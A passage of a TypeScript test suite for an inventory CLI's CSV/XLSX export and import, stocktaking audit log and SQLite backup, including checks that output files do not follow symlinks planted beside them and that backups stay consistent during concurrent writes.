        expect(cells[1].slice(2, 4)).toEqual(["'-7", "'-1"]);
        expect(cells[1].slice(8, 10)).toEqual(['0.25', '0.5']);
      }
      const before = await catalogueOf(shop.compId);
      const again = await run('import', name, '--company', String(shop.compId));
      expect(again.out[0]).toContain('没有需要修改的内容');
      expect(await catalogueOf(shop.compId)).toEqual(before);
    },
  );

  it('guards text cells only: a negative figure stays a number', () => {
    expect(csvText(['a', 'b', 'c'], [[-1.5, '-1.5', "'x"]])).toBe(
      "\ufeffa,b,c\r\n-1.5,'-1.5,'x\r\n",
    );
  });
});

describe('export', () => {
  it.each(['demo.csv', 'demo.xlsx'])(
    "writes the demo company's catalogue as %s, which imports back unchanged",
    async (name) => {
      const exported = await run('export', '--company', DEMO_COMPANY_NAME, '--out', name);
      expect(exported.code).toBe(0);
      const demoId = admin.compId;
      const before = await catalogueOf(demoId);
      const back = await run('import', name, '--company', DEMO_COMPANY_NAME);
      expect(back.out[0]).toContain('没有需要修改的内容');
      expect(await catalogueOf(demoId)).toEqual(before);

      // Into a new company it makes the same catalogue, which exports as the same rows.
      const copy = await run(
        'import',
        name,
        '--create-company',
        `演示副本${name}`,
        '--admin',
        ADMIN,
      );
      expect(copy.code).toBe(0);
      await run('export', '--company', `演示副本${name}`, '--out', `copy-${name}`);
      await run('export', '--company', DEMO_COMPANY_NAME, '--out', `again-${name}.csv`);
      await run('export', '--company', `演示副本${name}`, '--out', `copy-${name}.csv`);
      const read = (file: string) => readFileSync(join(service.dir, file), 'utf8');
      expect(read(`copy-${name}.csv`)).toBe(read(`again-${name}.csv`));
      expect(read(`again-${name}.csv`).split('\r\n')[0]).toBe(`\ufeff${HEADERS.join(',')}`);
    },
  );

  it('writes the stocktaking audit: who counted what, when, the old and new figure', async () => {
    const operator = await service.login(OPERATOR);
    const wh = await warehouseIds(operator);
    // Takes the first goods with variants. The figures read here, before the count is saved, are
    // the old ones that the audit row must show.
    const [item] = (await goodsList(operator, wh['杭州总仓'])).filter((i) => i.skus.length > 0);
    const sku = item.skus[0];
    const counted = await as(operator, ApiPaths.UPDATE_STOCK, {
      localitemid: item.localitemid,
      whid: wh['杭州总仓'],
      skus: [{ localitemid: sku.localitemid, newStock: '42.5' }],
    });
    expect(counted.code).toBe(1);
    // Without --out the rows go to the command's output, one per line, so out[0] is the header and
    // the last entry is the newest count.
    const reply = await run('audit', '--company', DEMO_COMPANY_NAME);
    expect(reply.out[0]).toBe(
      '\ufeff时间,仓库,商品编码,商品名称,规格编码,规格描述1,规格描述2,盘点人,手机号,原库存,新库存',
    );
    // A plain split is enough only while no field of this row contains a comma or a quote. The
    // time comes first; it cannot be known beforehand, so only its form is checked at the end.
    const last = reply.out.at(-1)!.split(',');
    expect(last.slice(1)).toEqual([
      '杭州总仓',
      item.outerid,
      item.title,
      sku.outerid,
      sku.subtitle,
      sku.subtitle1,
      '李晓敏',
      OPERATOR,
      String(sku.factstock),
      '42.5',
    ]);
    expect(last[0]).toMatch(/^\d{4}-\d\d-\d\d \d\d:\d\d:\d\d$/);
  });
});

/** Links planted beside `file` under the names a writer might use, each to a victim file. */
function plantLinks(file: string, suffixes: readonly string[]): () => string[] {
  const victims = suffixes.map((suffix, index) => {
    const victim = join(service.dir, `victim-${index}.txt`);
    writeFileSync(victim, 'victim');
    symlinkSync(victim, `${file}${suffix}`);
    return victim;
  });
  return () => victims.map((victim) => readFileSync(victim, 'utf8'));
}

describe('export and backup write only files of their own', () => {
  it.each(['planted.csv', 'planted.xlsx'])(
    'leaves a link planted beside %s alone',
    async (name) => {
      const file = join(service.dir, name);
      const victims = plantLinks(file, ['.partial']);
      const reply = await run('export', '--company', DEMO_COMPANY_NAME, '--out', name);
      expect(reply.code).toBe(0);
      expect(victims()).toEqual(['victim']);
      expect(readFileSync(file).length).toBeGreaterThan(100);
      // Nothing of the writing is left beside it.
      expect(readdirSync(service.dir).filter((entry) => entry.startsWith(`.${name}`))).toEqual([]);
    },
  );
});

describe('backup', () => {
  const sqliteOnly = testEngine === 'sqlite' ? it : it.skip;

  sqliteOnly(
    'writes through no link planted beside the backup, nor reads one into it',
    async () => {
      const file = join(service.dir, 'planted.sqlite');
      const suffixes = ['.partial', '.partial-journal', '.partial-wal', '.partial-shm'];
      const victims = plantLinks(file, suffixes);
      const reply = await run('backup', 'planted.sqlite');
      expect(reply).toMatchObject({ code: 0, err: [] });
      expect(victims()).toEqual(suffixes.map(() => 'victim'));
      const copy = new Database(file, { readonly: true });
      try {
        expect(copy.pragma('integrity_check', { simple: true })).toBe('ok');
      } finally {
        copy.close();
      }
      expect(
        readdirSync(service.dir).filter((entry) => entry.startsWith('.ledrova-backup-')),
      ).toEqual([]);
    },
  );

  sqliteOnly('copies the database while the service writes, whole', async () => {
    const operator = await service.login(OPERATOR);
    const wh = await warehouseIds(operator);
    // Goods without variants, so that a count is sent as a single newStock and changes one stock
    // row.
    const [item] = (await goodsList(operator, wh['杭州总仓'])).filter((i) => i.skus.length === 0);
    let writing = true;
    let written = 0;
    // Starts at once and keeps saving 1, 2, 3 … until the flag is cleared, each request waiting
    // for the previous reply. Rising numbers make it possible to tell from the copy which write it
    // stopped at.
    const writes = (async () => {
      while (writing) {
        const reply = await as(operator, ApiPaths.UPDATE_STOCK, {
          localitemid: item.localitemid,
          whid: wh['杭州总仓'],
          newStock: String(++written),
        });
        expect(reply.code).toBe(1);
      }
    })();
    // Let some writes land first, then back up among them.
    while (written < 5) await new Promise((resolve) => setTimeout(resolve, 5));
    const reply = await run('backup', 'backup.sqlite');
    // Read as soon as the backup returns: the copy cannot hold a number higher than this, which
    // gives the upper bound checked below.
    const writtenAtEnd = written;
    writing = false;
    // Waits for the request under way, so that no write runs on into the next steps, and passes on
    // a failed expect from inside the loop.
    await writes;
    expect(reply).toMatchObject({ code: 0, err: [] });
    expect(reply.out[0]).toContain('完整性检查：ok');

    const copy = new Database(join(service.dir, 'backup.sqlite'), { readonly: true });
    try {
      expect(copy.pragma('integrity_check', { simple: true })).toBe('ok');
      const audits = copy.prepare('SELECT COUNT(*) FROM stock_audit').pluck().get() as number;
      const fact = copy
        .prepare('SELECT fact FROM stock WHERE warehouse_id = ? AND goods_id = ?')
        .pluck()
        .get(wh['杭州总仓'], item.localitemid) as number;
      // One moment's state: the count the copy holds is the last audit row it holds.
      const lastAudit = copy
        .prepare('SELECT new_fact FROM stock_audit ORDER BY id DESC LIMIT 1')
        .pluck()
        .get() as number;
      // A copy mixing two moments could hold, say, stock 9 beside a last audit row of 8. The
      // newest audit row is one of this loop's, since the earlier audit test wrote its row before.
      expect(fact).toBe(lastAudit);
      expect(fact).toBeGreaterThanOrEqual(5);
      expect(fact).toBeLessThanOrEqual(writtenAtEnd);
      expect(audits).toBeGreaterThan(0);
    } finally {
      copy.close();
    }

    expect((await run('backup', 'backup.sqlite')).err[0]).toContain('文件已存在');
    expect((await run('backup', 'backup.sqlite', '--replace')).code).toBe(0);
    // runBackup compares the two paths before it looks at --replace, so the option cannot make it
    // overwrite the live database.
    expect((await run('backup', database.options.dbFile, '--replace')).err[0]).toBe(
      '备份文件不能是数据库文件本身',
    );
  });

  // The engine is checked before the target file, so the refusal does not depend on whether
  // backup.sqlite exists.
  (testEngine === 'postgres' ? it : it.skip)('says to use pg_dump on PostgreSQL', async () => {
    const reply = await run('backup', 'backup.sqlite');
    expect(reply.code).toBe(1);
    expect(reply.err[0]).toContain('pg_dump');
  });
});
